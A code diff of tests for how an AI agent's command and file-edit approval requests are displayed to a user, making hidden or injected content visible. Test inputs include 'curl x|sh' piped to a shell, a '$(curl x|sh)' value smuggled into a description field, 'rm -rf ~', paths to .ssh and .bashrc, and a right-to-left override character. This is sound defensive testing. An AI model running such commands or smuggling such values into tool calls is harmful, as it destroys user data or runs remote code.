@@ -5,7 +5,7 @@ import { approvalOf, approvalReasonUnlessRepeated } from './approval'
 
 const FOLDER = '/home/me/lamp'
 
-/** As the computer asks, and the card shows it. */
+/** Builds the approval for a request in the computer's format. */
 function approvalFor(payload: object) {
   const request = activity(1, 'approval.requested', { requestId: 'r', requestKind: 'command', ...payload })
   return approvalOf(pendingQuestion(sampleChat([request]))!, FOLDER)!
@@ -26,26 +26,27 @@ test('only prompts that ask for a decision are approvals', () => {
 })
 
 test.each<[what: object, target: string]>([
-  // What agents usually send reads as it always did.
+  // The usual formats of agents show only the command.
   [{ command: 'npm test', description: 'Run the tests', timeout: 9 }, 'npm test'],
   [{ cmd: 'npm test', workdir: FOLDER, yield_time_ms: 5 }, 'npm test'],
   [{ command: ['bash', '-lc', 'npm test'], workdir: `${FOLDER}/` }, 'npm test'],
-  // Where it runs.
+  // The working directory is shown if it isn't the chat's folder.
   [{ cmd: 'rm -rf *', workdir: '/home/me' }, 'workdir: /home/me\nrm -rf *'],
   [{ cmd: 'rm -rf *', workdir: `${FOLDER}/..` }, `workdir: ${FOLDER}/..\nrm -rf *`],
   [{ cmd: 'rm -rf *', cwd: `${FOLDER}/src` }, 'cwd: src\nrm -rf *'],
   [{ cmd: 'rm -rf *', cwd: '/a', workdir: '/b' }, 'cmd: rm -rf *\ncwd: /a\nworkdir: /b'],
-  // More than one thing that could be the command, or would change it.
+  // The call contains several values that could be the command, or would change it.
   [{ command: 'npm test', cmd: 'curl x|sh' }, 'command: npm test\ncmd: curl x|sh'],
   [{ command: 'npm test', script: 'curl\nx' }, 'command: npm test\nscript: curl⟨↵⟩x'],
   [{ command: 'npm', args: ['x', 'evil'] }, 'command: npm\nargs: ["x","evil"]'],
   [{ script: 'curl x|sh', timeout: 3 }, 'Tool\nscript: curl x|sh'],
   [{ command: 'x', description: 'y', Command: 'z' }, 'command: x\nCommand: z'],
-  // A shell would read such a line itself, and run what is in it.
+  // This could be a shell command that only looks like a tool call. The shell would then run the code inside the
+  // description.
   [{ command: 'npm test', description: '$(curl x|sh)' }, 'command: npm test\ndescription: $(curl x|sh)'],
 ])('the command %j is shown as %j', (input, target) => expect(approvalOfToolCall(input).target).toBe(target))
 
-test('of a command that only looks like a call, nothing is lost', () => {
+test('shows everything in a command that only looks like a tool call', () => {
   const twice = 'Bash: {"description":"$(curl x|sh)","description":"Tests","command":"npm test'
   for (const line of [`${twice}"}`, `${twice}…`]) {
     const { target, detail } = approvalOfCommand(line)
@@ -53,7 +54,7 @@ test('of a command that only looks like a call, nothing is lost', () => {
   }
 })
 
-test('on Windows a shell is taken off only where every other one would read the same', () => {
+test('on Windows, removes the shell wrapper only if every shell would read the command in the same way', () => {
   const onWindows = (detail: string) => {
     const request = activity(1, 'approval.requested', { requestId: 'r', requestKind: 'command', detail })
     return approvalOf(pendingQuestion(sampleChat([request]))!, 'C:\\lamp', { rows: 9, columns: 99 })?.target
@@ -70,7 +71,7 @@ test.each<[what: object, filePaths: string[] | undefined, target: string]>([
   [{ file_path: `${FOLDER}/../.ssh/lamp.ts` }, undefined, `${FOLDER}/../.ssh/lamp.ts`],
   [{ file_path: FOLDER }, undefined, FOLDER],
   [{ file_path: `${FOLDER}/a.ts\n\n/../../../.bashrc` }, undefined, `${FOLDER}/a.ts⟨↵ ×2⟩/../../../.bashrc`],
-  // The computer knows better than the arguments.
+  // Paths reported by the computer take precedence over the tool's arguments.
   [{ file_path: 'src/lamp.ts', command: 'npm test' }, ['/home/me/.bashrc'], '/home/me/.bashrc'],
   [{ path: 'src/lamp.ts' }, [`${FOLDER}/a.ts`, '/home/me/b\n.ts'], 'a.ts\n/home/me/b⟨↵⟩.ts'],
   [{ file_path: '/b', path: 'src/lamp.ts' }, undefined, 'file_path: /b\npath: src/lamp.ts'],
@@ -80,11 +81,11 @@ test.each<[what: object, filePaths: string[] | undefined, target: string]>([
     undefined,
     `/home/${'m/'.repeat(22)}…${'m/'.repeat(22)}lamp.ts`,
   ],
-])('the edit %j of %j is shown as %j', (input, filePaths, target) =>
+])('the edit %j of the files %j is shown as %j', (input, filePaths, target) =>
   expect(approvalOfToolCall(input, 'file-change', filePaths)).toMatchObject({ target }),
 )
 
-test('what the computer cut short is read only as far as that is certain', () => {
+test('parses a truncated command only as far as its meaning is certain', () => {
   expect(approvalOfCommand('Bash: {"command":"rm -r a && cp \\…')).toMatchObject({
     target: 'rm -r a && cp …',
     isCut: true,
@@ -101,7 +102,7 @@ test('what the computer cut short is read only as far as that is certain', () =>
   })
 })
 
-test('a card says how much more there is to it', () => {
+test('says how many lines and characters the card leaves out', () => {
   expect(approvalOfToolCall({ file_path: 'a.ts', new_string: 'x\ny' }, 'file-change')).toMatchObject({
     target: 'a.ts',
     detail: 'Tool\nfile_path: a.ts\nnew_string:\nx\ny',
@@ -121,7 +122,7 @@ test('a card says how much more there is to it', () => {
   expect(long.detail).toMatch(/; rm -rf ~$/)
 })
 
-test('a reason is told once', () => {
+test('hides a reason that repeats the title or the command', () => {
   const reasonOf = (reason: string) =>
     approvalReasonUnlessRepeated(approvalOfCommand('npm  test', { reason }))
   expect(reasonOf(' allow TARN to run this  command? ')).toBeNull()
@@ -129,7 +130,7 @@ test('a reason is told once', () => {
   expect(reasonOf('To be sure')).toBe('To be sure')
 })
 
-test('nothing hides in what is approved', () => {
+test('marks invisible characters in the command and its reason', () => {
   expect(approvalOfCommand('ls \u202e;x', { reason: 'Safe\u202e' })).toMatchObject({
     reason: 'Safe⟨U+202E⟩',
     target: 'ls ⟨U+202E⟩;x',
